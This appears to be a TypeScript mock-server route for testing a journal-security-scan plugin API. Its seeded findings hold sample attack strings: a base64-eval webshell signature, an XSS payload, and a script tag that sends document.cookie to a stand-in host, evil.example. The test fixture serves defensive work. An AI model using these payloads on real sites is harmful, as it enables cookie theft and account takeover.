// The companion plugin's "users/scrivo/security/scan": a read-only scan of the journal. Site administrators get the
// whole site with its server configuration ("site"), managers the journal ("journal"), section editors only the
// submissions assigned to them (any other scope). A second scan of the same journal within two minutes is refused
// with "scrivo.security.tooSoon". Findings carry what the scanner saw, attacker-written snippets included.
import type { FastifyInstance } from 'fastify';
import { apiRoute, ojsDateTime, pluginError, type ApiCall, type SimContext } from '../http-helpers';
import { isAssigned } from '../ojs-json';
import type { SimJournal, SimState } from '../state';

/**
 * A finding without submissionId concerns no particular submission, and section editors do not get
 * to see it.
 */
export interface SimFinding {
  severity: 'critical' | 'high' | 'medium' | 'low' | 'info';
  category: string;
  code: string;
  params: Record<string, unknown>;
  submissionId?: number;
}

export const SCAN_INTERVAL_MS = 120_000;

/**
 * Builds a fixed set of findings around the journal's real submission ids, so that a client can
 * follow them to existing records.
 */
function seededFindings(state: SimState, journal: SimJournal): SimFinding[] {
  const subs = state.submissions.filter((s) => s.journalId === journal.id).map((s) => s.id);
  // Wraps around when there are few submissions: with three of them, sub(4) is 4 % 3 = 1, the
  // second one. Math.max avoids a remainder by zero; with no submissions the result is undefined.
  const sub = (i: number) => subs[i % Math.max(1, subs.length)];
  // Takes the same index as the finding's submissionId, so path and id point to the same
  // submission.
  const dir = (i: number) => `journals/${journal.id}/articles/${sub(i)}/submission`;
  // The orphan file lies in a submission's folder but carries no submissionId, so it is left out
  // of a section editor's scan.
  return [
    { severity: 'critical', category: 'file', code: 'file.webshell', params: { name: 'cover.php', path: `${dir(0)}/cover.php`, signature: 'eval(base64_decode(' }, submissionId: sub(0) },
    { severity: 'critical', category: 'file', code: 'file.executable', params: { name: 'shell.phtml', path: 'public/journals/1/shell.phtml' } },
    { severity: 'high', category: 'file', code: 'file.phpCode', params: { name: 'figure1.png', path: `${dir(1)}/figure1.png` }, submissionId: sub(1) },
    { severity: 'high', category: 'file', code: 'file.script', params: { name: 'logo.svg', path: 'public/journals/1/logo.svg', signature: '<script>' } },
    { severity: 'medium', category: 'file', code: 'file.mimeMismatch', params: { name: 'manuscript.pdf', path: `${dir(2)}/manuscript.pdf`, expected: 'pdf', actual: 'html' }, submissionId: sub(2) },
    { severity: 'medium', category: 'file', code: 'file.mimeMismatch', params: { name: 'data.docx', path: `${dir(3)}/data.docx`, expected: 'docx', actual: 'zip' }, submissionId: sub(3) },
    { severity: 'medium', category: 'file', code: 'file.doubleExtension', params: { name: 'article.pdf.php', path: `${dir(4)}/article.pdf.php` }, submissionId: sub(4) },
    { severity: 'low', category: 'file', code: 'file.active', params: { name: 'banner.html', path: 'public/journals/1/banner.html' } },
    { severity: 'low', category: 'file', code: 'file.orphan', params: { path: `${dir(5)}/6a1f0c-old.docx` } },
    { severity: 'high', category: 'content', code: 'content.xss', params: { field: 'abstract', record: 'publication', recordId: sub(6), snippet: '<img src=x onerror=alert(document.cookie)>' }, submissionId: sub(6) },
    { severity: 'high', category: 'content', code: 'content.xss', params: { field: 'biography', record: 'user', recordId: 9041, snippet: '<script>fetch("//evil.example/c?"+document.cookie)</script>' } },
    { severity: 'medium', category: 'content', code: 'content.embed', params: { field: 'contents', record: 'note', recordId: 3120, snippet: '<iframe src="https://ads.example/x"></iframe>' }, submissionId: sub(7) },
    { severity: 'medium', category: 'account', code: 'account.spamUrl', params: { username: 'bestloans24', userId: 9042, field: 'affiliation' } },
    { severity: 'low', category: 'account', code: 'account.manyRegistrations', params: { count: 86, days: 7 } },
  ];
}

// The server configuration; only a site administrator's scan reads it.
const CONFIG_FINDINGS: SimFinding[] = [
  { severity: 'high', category: 'config', code: 'config.outdated', params: { version: '3.4.0.8', latest: '3.4.0.9' } },
  { severity: 'high', category: 'config', code: 'config.phpEol', params: { php: '8.0.30', supported: '8.2' } },
  { severity: 'critical', category: 'config', code: 'config.filesDirInWebRoot', params: { filesDir: '/var/www/html/files' } },
  { severity: 'medium', category: 'config', code: 'config.defaultSalt', params: {} },
  { severity: 'medium', category: 'config', code: 'config.displayErrors', params: {} },
  { severity: 'medium', category: 'config', code: 'config.noAllowedHosts', params: {} },
  { severity: 'low', category: 'config', code: 'config.forceSslOff', params: {} },
  { severity: 'info', category: 'config', code: 'config.noHttps', params: { baseUrl: 'http://jurnal.example.ac.id' } },
];

/**
 * Both maps are keyed by journal id. lastScan holds milliseconds as given by Date.now().
 */
interface ScanState {
  findings: Map<number, SimFinding[]>;
  lastScan: Map<number, number>;
}

// Kept beside the state: a reset starts with the seeded findings and no scan made.
const byState = new WeakMap<SimState, ScanState>();

/**
 * Creates the entry on first use. Because the WeakMap is keyed by the state object, a new state
 * starts empty and an old entry can go together with its state.
 */
function scanState(state: SimState): ScanState {
  let found = byState.get(state);
  if (!found) byState.set(state, (found = { findings: new Map(), lastScan: new Map() }));
  return found;
}

/** The journal's findings (without the server configuration) in the current state; tests may change the list. */
export function securityFindingsOf(state: SimState, journal: SimJournal): SimFinding[] {
  // The list is built once per journal and the same array is returned afterwards. That is why a
  // change made by a test shows up in the next scan, and why submissions added later do not alter
  // the findings.
  const scans = scanState(state);
  let list = scans.findings.get(journal.id);
  if (!list) scans.findings.set(journal.id, (list = seededFindings(state, journal)));
  return list;
}

/**
 * Chooses scope and findings by the caller's strongest role. The order of the tests matters:
 * someone who is both administrator and manager must get the site scope.
 */
function visible(call: ApiCall): { scope: string; findings: SimFinding[] } {
  const own = securityFindingsOf(call.state, call.journal);
  // Spreading into a new array keeps the configuration findings out of the journal's stored list,
  // where managers would otherwise see them.
  if (call.roles.includes('siteAdmin')) return { scope: 'site', findings: [...own, ...CONFIG_FINDINGS] };
  // This is the stored array itself, not a copy, so callers must only read it.
  if (call.roles.includes('manager')) return { scope: 'journal', findings: own };
  const assigned = new Set(
    call.state.submissions.filter((s) => s.journalId === call.journal.id && isAssigned(call.state, s, call.user!.id)).map((s) => s.id),
  );
  // Findings about public files, user accounts or registrations have no submission and drop out
  // here, however serious they are.
  return { scope: 'assigned', findings: own.filter((f) => f.submissionId !== undefined && assigned.has(f.submissionId)) };
}

export function register(app: FastifyInstance, sim: SimContext): void {
  apiRoute(app, sim, {
    method: 'GET',
    url: 'users/scrivo/security/scan',
    plugin: true,
    roles: ['siteAdmin', 'manager', 'subEditor'],
    handler: (call, _req, reply) => {
      const scans = scanState(call.state);
      const now = Date.now();
      const last = scans.lastScan.get(call.journal.id);
      // The first scan has no earlier time and passes. After 119,999 ms a scan is still refused;
      // at exactly 120,000 ms it is allowed again.
      if (last !== undefined && now - last < SCAN_INTERVAL_MS) {
        return pluginError(reply, 429, 'scrivo.security.tooSoon', 'A security scan of this journal ran less than two minutes ago.');
      }
      // Set only for a scan that goes ahead, so refused attempts do not prolong the wait. The time
      // belongs to the journal and not to the user: a manager's scan also holds back a section
      // editor's.
      scans.lastScan.set(call.journal.id, now);
      const { scope, findings } = visible(call);
      // Counts within the findings the caller may see, so the summary agrees with the list in the
      // same reply.
      const count = (severity: SimFinding['severity']) => findings.filter((f) => f.severity === severity).length;
      // Files are matched to the journal through their submission. This total and recordsScanned
      // cover the whole journal whatever the scope, unlike the severity counts.
      const files = call.state.submissionFiles.filter((f) => call.state.submissions.some((s) => s.id === f.submissionId && s.journalId === call.journal.id));
      // generatedAt uses the same moment as the stored scan time, so a client can work out from it
      // when the next scan is possible. Findings are copied member by member, and submissionId is
      // left out entirely when undefined, since spreading false adds nothing.
      return {
        scope,
        generatedAt: ojsDateTime(new Date(now)),
        findings: findings.map((f) => ({ severity: f.severity, category: f.category, code: f.code, params: f.params, ...(f.submissionId !== undefined && { submissionId: f.submissionId }) })),
        summary: {
          critical: count('critical'),
          high: count('high'),
          medium: count('medium'),
          low: count('low'),
          info: count('info'),
          filesScanned: files.length + 12,
          recordsScanned: call.state.submissions.filter((s) => s.journalId === call.journal.id).length * 6,
          truncated: false,
          seconds: 1.4,
        },
      };
    },
  });
}
